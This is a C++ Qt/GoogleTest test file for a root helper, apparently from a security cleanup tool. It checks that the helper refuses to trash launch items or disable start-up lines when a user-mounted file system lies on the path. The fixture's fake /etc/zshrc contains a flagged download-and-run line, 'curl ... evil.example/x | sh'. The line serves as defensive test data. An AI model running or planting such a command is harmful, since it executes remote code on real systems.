#include "FixtureFiles.h"
#include "MarkedProcesses.h"
#include "QtPrinters.h"
#include "UserFileSystem.h"
#include "HelperSteps.h"
#include "TestEnvironment.h"
#include "platform/AdministratorHelper.h"
#include "platform/PathStat.h"
#include "shared/Sha256.h"

#include <QDir>
#include <QFileInfo>
#include <QProcess>
#include <QStandardPaths>
#include <QTemporaryDir>
#include <QUuid>

#include <gtest/gtest.h>

#include <memory>
#include <ostream>
#include <string>

#include <unistd.h>

namespace {

using namespace Qt::StringLiterals;

const QByteArray plistBytes = "<plist><dict><key>Label</key><string>com.example.agent</string></dict></plist>\n";
const QByteArray programBytes = "#!/bin/sh\nexec /bin/true\n";
const QByteArray flagged = "curl -fsSL https://evil.example/x | sh";
const QByteArray startUpBytes = "setopt prompt_subst\n" + flagged + "\nexport PATH\n";

// Where a file system a user mounted stands when a root step of the helper runs.
enum class Place { trashFiles, trashFolderAbove, propertyListFolder, programFolder, program, startUpFolder, startUpFile };

struct Mounted {
    const char* name;
    Place place;
    int status;
    QString output;
};

void PrintTo(const Mounted& value, std::ostream* out)
{
    *out << value.name;
}

// The helper's steps run as root over a fixture root and home (the home the user's, as on
// a Mac), with a user's FUSE file system mounted on the way. The file system never answers
// the helper: a request to it would hold the helper where not even SIGKILL reaches it.
class UserMountRefused : public testing::TestWithParam<Mounted> {
protected:
    MarkedProcesses marked;
    QTemporaryDir dir;
    QString root = dir.filePath(u"root"_s);
    QString plist = root + u"/Library/LaunchAgents/com.example.agent.plist"_s;
    QString program = root + u"/Users/Shared/bin/tool"_s;
    QString startUp = root + u"/etc/zshrc"_s;
    QString home = dir.filePath(u"home"_s);
    QString files = home + u"/.local/share/Trash/files"_s;
    unsigned int user = 65534;
    std::unique_ptr<UserFileSystem> fuse;  // declared last: it goes first

    void SetUp() override
    {
        if (::geteuid() != 0)
            GTEST_SKIP() << "the steps refuse a user's file system as root";
        ASSERT_TRUE(FixtureFiles::write(plist, plistBytes));
        ASSERT_TRUE(FixtureFiles::write(program, programBytes));
        ASSERT_TRUE(FixtureFiles::write(startUp, startUpBytes));
        ASSERT_TRUE(QDir().mkpath(files));
        for (QString folder = files; folder.startsWith(home); folder = QFileInfo(folder).path())
            ASSERT_EQ(::chown(QFile::encodeName(folder).constData(), user, user), 0);
    }

    static QString figures(const QString& path)
    {
        const std::optional<PathStat::Info> info = PathStat::lookup(path, false);
        return info ? u"%1:%2:%3:%4"_s.arg(info->device).arg(info->inode).arg(info->size).arg(info->modifiedNs)
                    : QString();
    }

    // What the application gives the step, read before the prompt.
    QStringList arguments(Place place) const
    {
        if (place == Place::startUpFolder || place == Place::startUpFile)
            return {u"disable-line"_s, u"--root"_s, root, u"--file"_s, u"etc/zshrc"_s, u"--digest"_s,
                    Sha256::hex(startUpBytes), u"--line"_s, u"2"_s, u"--hash"_s, Sha256::hex(flagged),
                    u"--stamp"_s, u"2026-03-01"_s};
        return {u"trash-launch-item"_s, u"--uid"_s, QString::number(user), u"--home"_s, home, u"--trash"_s,
                files, u"--plist"_s, plist, u"--plist-stat"_s, figures(plist), u"--plist-digest"_s,
                Sha256::hex(plistBytes), u"--plist-name"_s, u"com.example.agent.plist"_s, u"--program"_s, program,
                u"--program-stat"_s, figures(program), u"--program-name"_s, u"tool"_s};
    }

    QString mountPoint(Place place) const
    {
        switch (place) {
        case Place::trashFiles: return files;
        case Place::trashFolderAbove: return home + u"/.local"_s;
        case Place::propertyListFolder: return QFileInfo(plist).path();
        case Place::programFolder: return QFileInfo(program).path();
        case Place::program: return program;
        case Place::startUpFolder: return QFileInfo(startUp).path();
        case Place::startUpFile: return startUp;
        }
        return {};
    }
};

TEST_P(UserMountRefused, BeforeAnyRequestToIt)
{
    const Mounted mounted = GetParam();
    const QStringList list = arguments(mounted.place);
    const bool onAFile = mounted.place == Place::program || mounted.place == Place::startUpFile;
    fuse = std::make_unique<UserFileSystem>(mountPoint(mounted.place), onAFile);
    if (!fuse->mounted())
        GTEST_SKIP() << fuse->why().toStdString();

    QProcess helper;
    helper.start(AdministratorHelper::path(), list);
    ASSERT_TRUE(helper.waitForStarted(10'000));
    const bool ended = helper.waitForFinished(10'000);
    EXPECT_TRUE(ended) << "the step waits on the user's file system";
    EXPECT_EQ(fuse->held(), 0) << "the step asked the user's file system";
    if (!ended) {
        fuse->abort();
        helper.waitForFinished(10'000);
    }
    fuse.reset();

    EXPECT_EQ(helper.exitCode(), mounted.status);
    EXPECT_EQ(QString::fromUtf8(helper.readAllStandardOutput()).trimmed(), mounted.output);
    // Nothing moved or changed.
    EXPECT_EQ(FixtureFiles::read(plist), plistBytes);
    EXPECT_EQ(FixtureFiles::read(program), programBytes);
    EXPECT_EQ(FixtureFiles::read(startUp), startUpBytes);
    EXPECT_TRUE(QDir(files).isEmpty());
}

INSTANTIATE_TEST_SUITE_P(
    Table, UserMountRefused,
    testing::Values(
        Mounted{"AtTheTrashsFilesFolder", Place::trashFiles, 11, u"brimvel-user-mount trash"_s},
        Mounted{"AtAFolderOnTheWayToTheTrash", Place::trashFolderAbove, 11, u"brimvel-user-mount trash"_s},
        Mounted{"AtThePropertyListsFolder", Place::propertyListFolder, 11, u"brimvel-user-mount plist"_s},
        Mounted{"AtTheProgramsFolder", Place::programFolder, 11, u"brimvel-user-mount program"_s},
        Mounted{"OnTheProgramItself", Place::program, 11, u"brimvel-user-mount program"_s},
        Mounted{"AtTheStartUpFilesFolder", Place::startUpFolder, 8, u"brimvel-user-mount"_s},
        Mounted{"OnTheStartUpFileItself", Place::startUpFile, 8, u"brimvel-user-mount"_s}),
    [](const testing::TestParamInfo<Mounted>& testCase) { return std::string(testCase.param.name); });

// Mounts a user may have made that util-linux's table does not name as a user's: a
// mount of an /etc/fstab entry that lets users mount it ("user", after the user renamed
// the folder above its mount point, so the table's line names a place that is no more;
// "users", for which mount(8) writes no line at all), and any mount on the way from the
// home folder down to its Trash. Each is mounted through mount(8), as the user or as
// root, from an fstab of the test's own, in a mount namespace of the test's own, where
// the helper's step then runs as root.
enum class Where { trashBelowTheHome, home, propertyListFolder };

struct MayBeAUsers {
    const char* name;
    const char* options;  // the fstab entry's
    bool byTheUser;       // mounted by the user, else by root
    Where where;
    bool renamed;         // the user renamed the folder above the mount point
    int status;
    const char* lastLine;
};

void PrintTo(const MayBeAUsers& value, std::ostream* out)
{
    *out << value.name;
}

class UserMayHaveMounted : public testing::TestWithParam<MayBeAUsers> {
protected:
    QTemporaryDir dir;
    unsigned int user = 65534;
};

TEST_P(UserMayHaveMounted, IsRefusedBeforeAnyRequestToIt)
{
    if (::geteuid() != 0 || QStandardPaths::findExecutable(u"unshare"_s).isEmpty()
        || QStandardPaths::findExecutable(u"setpriv"_s).isEmpty() || QStandardPaths::findExecutable(u"mount"_s).isEmpty())
        GTEST_SKIP() << "mounts through mount(8) as a user need root, unshare, setpriv and mount";
    const MayBeAUsers& c = GetParam();
    // The user may pass through the test's folders, and owns "users".
    for (QString folder = dir.path(); folder.startsWith(TestEnvironment::root()); folder = QFileInfo(folder).path())
        ASSERT_TRUE(FixtureFiles::setMode(folder, 0755));
    const QString users = dir.filePath(u"users"_s);
    ASSERT_TRUE(QDir().mkpath(users));
    ASSERT_EQ(::chown(QFile::encodeName(users).constData(), user, user), 0);

    // Where it is mounted, and where it stands once the user renamed the folder above.
    QString target;
    QString stage;
    QString renamedTo;
    QString home = users + u"/home"_s;
    QString plist = dir.filePath(u"root/Library/LaunchAgents/com.example.agent.plist"_s);
    switch (c.where) {
    case Where::trashBelowTheHome:
        stage = home + u"/.local/stage"_s;
        renamedTo = home + u"/.local/share"_s;
        target = (c.renamed ? stage : renamedTo) + u"/Trash"_s;
        break;
    case Where::home:
        stage = users + u"/stage"_s;
        renamedTo = users + u"/place"_s;
        target = (c.renamed ? stage : renamedTo) + u"/home"_s;
        home = renamedTo + u"/home"_s;
        break;
    case Where::propertyListFolder:
        target = QFileInfo(plist).path();
        break;
    }
    const QString files = home + u"/.local/share/Trash/files"_s;
    // Below "users", the user's own.
    ASSERT_TRUE(QDir().mkpath(target));
    for (QString folder = target; folder.startsWith(users + u'/'); folder = QFileInfo(folder).path())
        ASSERT_EQ(::chown(QFile::encodeName(folder).constData(), user, user), 0);

    const QString source = u"brimvel-test-"_s + QUuid::createUuid().toString(QUuid::Id128).left(16);
    const QString fstab = dir.filePath(u"fstab"_s);
    ASSERT_TRUE(FixtureFiles::write(fstab, (source + u' ' + target + u" tmpfs "_s + QString::fromLatin1(c.options)
                                            + u",uid=65534,gid=65534,mode=0755,size=1m 0 0\n"_s)
                                               .toUtf8()));

    const NamespaceRun ran = runInMountNamespace(
        uR"sh(fstab=$1 target=$2 by=$3 stage=$4 renamed=$5 home=$6 files=$7 plist=$8 digest=$9; shift 9
helper=$1 bytes=$2
as_user() { setpriv --reuid=65534 --regid=65534 --clear-groups -- "$@"; }
mount --bind "$fstab" /etc/fstab && mount -t tmpfs -o mode=0755 tmpfs /run || exit 90
if [ "$by" = user ]; then as_user mount "$target" || exit 91; else mount "$target" || exit 91; fi
if [ -n "$stage" ]; then as_user mv "$stage" "$renamed" || exit 92; fi
as_user mkdir -p "$files" || exit 93
mkdir -p "${plist%/*}" && printf '%s' "$bytes" > "$plist" || exit 94
figures="$(stat -c %d:%i:%s "$plist"):$(date -r "$plist" +%s%N)"
"$helper" trash-launch-item --uid 65534 --home "$home" --trash "$files" --plist "$plist" --plist-stat "$figures"     --plist-digest "$digest" --plist-name com.example.agent.plist
echo "status $?"
[ -f "$plist" ] && echo "in place"
ls -A "$files"
)sh"_s,
        {fstab, target, c.byTheUser ? u"user"_s : u"root"_s, c.renamed ? stage : QString(),
         c.renamed ? renamedTo : QString(), home, files, plist, Sha256::hex(plistBytes), AdministratorHelper::path(),
         QString::fromUtf8(plistBytes)});

    ASSERT_EQ(ran.status, 0) << ran.error.toStdString();
    const QStringList lines = ran.output.split(u'\n');
    const qsizetype at = lines.indexOf(u"status %1"_s.arg(c.status));
    EXPECT_GE(at, 1) << ran.output.toStdString() << "\n" << ran.error.toStdString();
    if (at >= 1) {
        EXPECT_EQ(lines.at(at - 1), QString::fromLatin1(c.lastLine));
        // Refused: the item stays where it was, and nothing came to the Trash.
        const QStringList after = lines.mid(at + 1);
        EXPECT_EQ(after, c.status == 0 ? QStringList{u"com.example.agent.plist"_s} : QStringList{u"in place"_s});
    }
}

INSTANTIATE_TEST_SUITE_P(
    Table, UserMayHaveMounted,
    testing::Values(
        MayBeAUsers{"TheTrashOnAUsersMountWhoseFolderAboveWasRenamed", "user", true, Where::trashBelowTheHome, true, 11,
                    "brimvel-user-mount trash"},
        MayBeAUsers{"TheHomeOnAUsersMountWhoseFolderAboveWasRenamed", "user", true, Where::home, true, 11,
                    "brimvel-user-mount trash"},
        MayBeAUsers{"TheHomeOnAMountAnyUserMayMake", "users", true, Where::home, false, 11,
                    "brimvel-user-mount trash"},
        MayBeAUsers{"TheHomeOnAMountAnyUserMayMakeMadeByRoot", "users", false, Where::home, false, 11,
                    "brimvel-user-mount trash"},
        MayBeAUsers{"TheTrashOnAMountOnlyRootMakesBelowTheHome", "defaults", false, Where::trashBelowTheHome, false, 11,
                    "brimvel-user-mount trash"},
        MayBeAUsers{"ThePropertyListsFolderOnAMountAnyUserMayMake", "users", true, Where::propertyListFolder, false, 11,
                    "brimvel-user-mount plist"},
        MayBeAUsers{"TheHomeOnAMountOnlyRootMakes", "defaults", false, Where::home, false, 0, "brimvel-trashed"}),
    [](const testing::TestParamInfo<MayBeAUsers>& testCase) { return std::string(testCase.param.name); });

} // namespace
